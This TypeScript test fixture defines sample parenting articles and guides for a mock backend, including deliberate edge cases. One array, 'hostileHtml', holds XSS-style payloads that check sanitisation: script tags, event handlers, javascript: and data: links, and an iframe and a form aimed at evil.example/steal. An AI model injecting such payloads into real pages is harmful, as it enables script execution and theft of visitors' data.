/*
 * Holds the articles the sample backend serves, short posts and longer guides, each with its JSON
 * kept ready beside the id and alias that identify it. blog() fills in a complete post and lets
 * the caller replace fields, while text(), list() and section() build the content blocks of
 * guides. Ordinary articles stand next to awkward ones: a missing author name or date, an empty
 * section, hostile markup, a block type of its own. Everything is computed once at load, and the
 * stills take their ids from the review catalogue, which must therefore be built first.
 */
import { parseOrderedJson } from "../../src/utils/parse_ordered_json";
import { catalogue, stillPath, websiteOrigin } from "./content_catalogue";

type Json = Record<string, unknown>;

/** An article the backend serves at "/content/{id}" and, for a guide, at "/link/articles/{alias}". */
export interface ArticleEntry {
  /**
   * Repeated inside `json`. blog() fills both from one argument, but the guides write them by
   * hand, so keep the two equal.
   */
  readonly id: string;
  /**
   * A slug without slashes, such as first-phone-guide. The type makes it optional, though each
   * entry in `articles` has one.
   */
  readonly alias?: string;
  /**
   * One object for as long as the module is loaded: code that changed it while answering one
   * request would change later answers too.
   */
  readonly json: Json;
}

/**
 * The modulo wraps any whole number onto a catalogue entry, so callers can pass a small counter or
 * a post id: with 64 entries, still(5001) lands on index 9. With an empty catalogue the modulo
 * gives NaN, the lookup finds nothing and the id falls back to "10".
 */
const still = (n: number) => stillPath(catalogue[n % catalogue.length]?.id ?? "10");
/**
 * The modulo limits the pictures to author-0 through author-5, the same paths the review catalogue
 * gives its authors.
 */
const picture = (n: number) => ({ uri: `/sites/default/files/logos/author-${n % 6}.png`, alt: "" });

function props(id: string, title: string, type: string, extra: Json = {}): Json {
  // `extra` comes last so that it can replace a value or take it out. The first-phone guide passes
  // page_lang as undefined: the key exists on the object, but JSON.stringify drops it, which
  // leaves that article without a page language.
  return {
    qvm_content_title: title,
    qvm_content_type: type,
    qvm_entity_group: "node",
    qvm_entity_id: id,
    qvm_entity_uuid: `uuid-${id}`,
    page_lang: "en",
    qvm_content_group: "Parenting",
    qvm_article_categories: ["Family life", "Screens"],
    ...extra,
  };
}

/** A post's website address, which the app opens by its alias. */
const postUrl = (id: string) => `${websiteOrigin}/articles/post-${id}`;

/**
 * The id must be numeric text, because Number(id) picks the still. Alias, url and callback all
 * derive from it: "5001" gives post-5001, /articles/post-5001 on the website origin and
 * /content/5001.
 */
function blog(id: string, title: string, body: string, extra: Json = {}): ArticleEntry {
  // `extra` replaces top-level keys whole. Post 5002 passes an author without a display_name and
  // so loses the default name and title as well; post 5003 sets created and url to null while its
  // alias stays. amplitude_props is filled from the arguments, so a title given in `extra` would
  // not reach it.
  return {
    id,
    alias: `post-${id}`,
    json: {
      id,
      type: "qvm_blog",
      url: postUrl(id),
      title,
      author: {
        id: `a${id}`,
        display_name: "Maren Okafor",
        title: "Family editor",
        picture: picture(1),
        bio: "<p>Maren writes about <b>family routines</b>.</p>",
      },
      video: null,
      callback: `/content/${id}`,
      created: "2025-04-03T08:15:00Z",
      amplitude_props: props(id, title, "qvm_blog"),
      article_image: { uri: still(Number(id)), alt: "" },
      published: true,
      subhead: "A short read",
      body,
      content_summary: `${title}: a summary.`,
      ...extra,
    },
  };
}

const text = (content: string, extra: Json = {}) => ({ type: "text", content, ...extra });
/**
 * `content` is an array of HTML strings here but a single string in a text block, so a reader has
 * to look at `type` before using it.
 */
const list = (content: string[], extra: Json = {}) => ({ type: "list", content, ...extra });

/**
 * Five paragraphs joined without a separator. The first-phone guide uses them three times: in the
 * author's bio, and in two text blocks that are flagged show_more.
 */
const longText = [
  "<p>Our first family phone rule was simple: phones sleep in the kitchen. The rest of the plan grew from there, one talk at a time.</p>",
  "<p>Start with what the phone is for. A bus pass, a way to call home, a camera for the school trip. Every use you name together is one you can later agree on.</p>",
  "<p>Then say what it is not for, yet. Group chats after nine, games with strangers, and apps that ask for a birthday are all topics for a later talk.</p>",
  "<p>Check in each week for the first month. Ask what surprised them, what they liked, and what they would change. Write the answers down.</p>",
  "<p>Keep the plan on the fridge, next to the bus timetable, and change it when it stops fitting your family.</p>",
].join("");

/**
 * Makes one numbered section. The number goes into the title, the jump link and each text, so
 * neighbouring sections can be told apart: section(3) is titled "Step 3: talk it through" and
 * lists ideas 3.1 to 3.3.
 */
function section(n: number, extra: Json = {}): Json {
  return {
    title: `Step ${n}: talk it through`,
    jump_link: `Step ${n}`,
    image: { uri: still(n), alt: "" },
    content: [
      text(
        `<p>Section ${n} begins with a question for the whole family: what does a good day with screens look like?</p>`,
        { title: "Ask first" },
      ),
      list(
        [
          `<p>Write down idea ${n}.1</p>`,
          `<p>Try idea ${n}.2 for a week</p>`,
          `<p>Review idea ${n}.3 together</p>`,
        ],
        { title: "Ideas to try" },
      ),
    ],
    ...extra,
  };
}

/**
 * The card form of guide 6002, used twice: as a related item of the first-phone guide and spread
 * into the full guide itself, so a card and the article it stands for agree on id, title and
 * callback. It must stay above both, because a const cannot be read before its line has run.
 */
const relatedGuide = {
  id: "6002",
  type: "qvm_vellin",
  url: `${websiteOrigin}/articles/screen-time-twenty`,
  title: "Twenty small screen-time habits",
  callback: "/link//articles/screen-time-twenty",
  image: { uri: still(4), alt: "" },
};

/**
 * A guide with many content shapes. Its topics keep the order 20, 10, 31, where JSON.parse would
 * put 10 first. The key points include a list and an empty text; the sections include one without
 * a title, one without a jump link, one without content and an accordion inside an accordion.
 * Among the related items, 5999 has no title and no entry in `articles`, and 7001 has an outside
 * address and no callback.
 */
const firstPhoneGuide: ArticleEntry = {
  id: "6001",
  alias: "first-phone-guide",
  json: {
    id: "6001",
    type: "qvm_vellin",
    url: `${websiteOrigin}/articles/first-phone-guide`,
    title: "Your child's first phone",
    author: {
      id: "a6001",
      display_name: "Tomas Reyes",
      title: "Senior editor",
      picture: picture(2),
      bio: `<p>Tomas has written about kids and technology for ten years.</p>${longText}`,
    },
    callback: "/link//articles/first-phone-guide",
    created: "2025-05-20T10:00:00Z",
    amplitude_props: props("6001", "Your child's first phone", "qvm_vellin", { page_lang: undefined }),
    image: { uri: still(1), alt: "" },
    topics: parseOrderedJson('{"20":"Phones","10":"Online safety","31":"Family rules"}'),
    top_section: {
      title: "Key points",
      content: [
        text("<p>Agree on where the phone sleeps at night.</p>"),
        list(["<p>Lists are not key points</p>"]),
        text("<p>Name what the phone is for before what it is not for.</p>"),
        text(""),
        text("<p>Check in every week for the first month.</p>"),
      ],
    },
    sections: [
      {
        title: "Before you buy",
        jump_link: "Before you buy",
        image: { uri: still(2), alt: "" },
        content: [
          text(longText, { title: "Is it time?", show_more: true }),
          text(
            '<p>A phone is a big step. There is no right age, only a right plan. See also <a href="/articles/screen-time-twenty">our habits guide</a>.</p>',
          ),
        ],
      },
      {
        title: "Setting it up",
        image: { uri: still(3), alt: "" },
        content: [
          list(
            [
              "<p>Turn on the <b>app store</b> approval</p>",
              "<p>Set a <em>bedtime</em> schedule</p>",
              "<p>Add home to the favourites</p>",
            ],
            { title: "A setup checklist" },
          ),
        ],
      },
      {
        jump_link: "No title here",
        content: [text("<p>A section without a title shows its content without an image header.</p>")],
      },
      { title: "An empty section", jump_link: "Empty", content: [] },
      {
        title: "Questions parents ask",
        jump_link: "Questions",
        image: { uri: still(5), alt: "" },
        content: [
          {
            type: "accordion",
            title: "Common questions",
            content: [
              text(`<p>Most families start between ten and twelve. ${longText}</p>`, {
                title: "What age is right?",
                show_more: true,
              }),
              list(["<p>Screen time limits</p>", "<p>Contacts only</p>", "<p>Location sharing</p>"], {
                title: "Which settings matter most?",
              }),
              { type: "accordion", title: "An accordion inside", content: [text("<p>Never shown</p>")] },
            ],
          },
        ],
      },
    ],
    related_content: [
      {
        id: "5001",
        type: "qvm_blog",
        url: postUrl("5001"),
        title: "Phones at the dinner table",
        callback: "/content/5001",
        article_image: { uri: still(6), alt: "" },
      },
      relatedGuide,
      { id: "5999", type: "qvm_blog", callback: "/content/5999", url: postUrl("5999") },
      {
        id: "7001",
        type: "qvm_blog",
        title: "A reading list from our partners",
        url: "https://partners.example/reading-list",
      },
    ],
    content_summary: "A plan for the first phone.",
  },
};

/**
 * Starts from the card and adds the parts only a full guide has. Array.from counts from 0 and the
 * steps from 1, hence i + 1, which gives Step 1 to Step 20. related_content is an empty array
 * rather than a missing key.
 */
const twentyGuide: ArticleEntry = {
  id: "6002",
  alias: "screen-time-twenty",
  json: {
    ...relatedGuide,
    author: { id: "a6002", display_name: "Tomas Reyes", picture: picture(3), bio: "<p>Senior editor.</p>" },
    created: "2025-06-01T09:00:00Z",
    amplitude_props: props("6002", relatedGuide.title, "qvm_vellin"),
    topics: parseOrderedJson('{"20":"Phones","44":"Habits"}'),
    top_section: {
      title: "Key points",
      content: [text("<p>Small habits add up.</p>"), text("<p>Pick one a week.</p>")],
    },
    sections: Array.from({ length: 20 }, (_, i) => section(i + 1)),
    related_content: [],
  },
};

/** Markup no page may run or show as markup: scripts, handlers, frames, forms, styles and unsafe links. */
const hostileHtml = [
  "<p>Hostile text stays readable.</p>",
  "<script>window.__articleScriptRan = true;</script>",
  '<img src="/missing.png" alt="broken picture" onerror="window.__articleScriptRan = true">',
  '<p onclick="window.__articleScriptRan = true">Tap this paragraph.</p>',
  '<iframe src="https://evil.example/frame"></iframe>',
  '<form action="https://evil.example/steal"><input name="q" value="x"><button>Send</button></form>',
  "<style>body { display: none; }</style>",
  '<svg><script>window.__articleScriptRan = true;</script><circle r="5"></circle></svg>',
  '<p><a href="javascript:window.__articleScriptRan = true">A javascript link</a></p>',
  '<p><a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">A data link</a></p>',
  `<p><a href="/webViewPath/Elsewhere/${encodeURIComponent("https://evil.example/page")}">A web-view link</a></p>`,
  '<p><a href="/articles/first-phone-guide">An in-app guide link</a></p>',
  '<p><a href="https://partners.example/page">An off-site link</a></p>',
].join("");

/**
 * Keep ids and aliases unique, since they identify an entry. The first-phone guide's related items
 * rely on 5001 and 6002 being here. The hostile markup appears both as a post body (5666) and in a
 * guide's text block (6003), so it reaches both article types. Guides 6003 and 6004 also leave out
 * the author, date and url, and 6004 holds a "quiz" block, a type no other entry uses.
 */
export const articles: readonly ArticleEntry[] = [
  blog(
    "5001",
    "Phones at the dinner table",
    [
      "<p>Dinner is the one time our family is all in one room. Here is how we keep it that way.</p>",
      "<h2>Why it matters</h2>",
      '<p>Talking over a meal is <strong>practice</strong> for every other talk. Read <a href="/articles/first-phone-guide">our first-phone guide</a> or <a href="https://partners.example/research">the research</a>.</p>',
      "<h3>Three small rules</h3>",
      "<ul><li>Phones in the basket</li><li>Questions, not lectures</li><li>Everyone clears a plate</li></ul>",
      "<blockquote>We started with one night a week.</blockquote>",
      "<hr>",
      `<p><img src="${still(7)}" alt="A family dinner"></p>`,
    ].join(""),
    {
      video: {
        id: "v5001",
        title: "Dinner rules in a minute",
        thumbnail: { uri: still(8) },
        video_urls: [
          { type: "hls", url: { url: `/sites/default/files/videos/${catalogue[0]?.id ?? "10"}.m3u8` } },
        ],
      },
    },
  ),
  blog("5002", "Saying no to a new app", "<p>An author without a name still has a date.</p>", {
    author: { id: "a5002", picture: picture(4), bio: "<p>Bio without a name.</p>" },
  }),
  blog("5003", "Weekend screen plans", "<p>A post without a date.</p>", { created: null, url: null }),
  blog("5666", "A post with hostile markup", hostileHtml),
  firstPhoneGuide,
  twentyGuide,
  {
    id: "6003",
    alias: "hostile-guide",
    json: {
      id: "6003",
      type: "qvm_vellin",
      title: "A guide with hostile markup",
      callback: "/link//articles/hostile-guide",
      sections: [{ title: "Hostile", jump_link: "Hostile", content: [text(hostileHtml)] }],
    },
  },
  {
    id: "6004",
    alias: "unknown-content-guide",
    json: {
      id: "6004",
      type: "qvm_vellin",
      title: "A guide the app cannot read",
      sections: [{ title: "Quiz", content: [{ type: "quiz", content: "<p>?</p>" }] }],
    },
  },
];
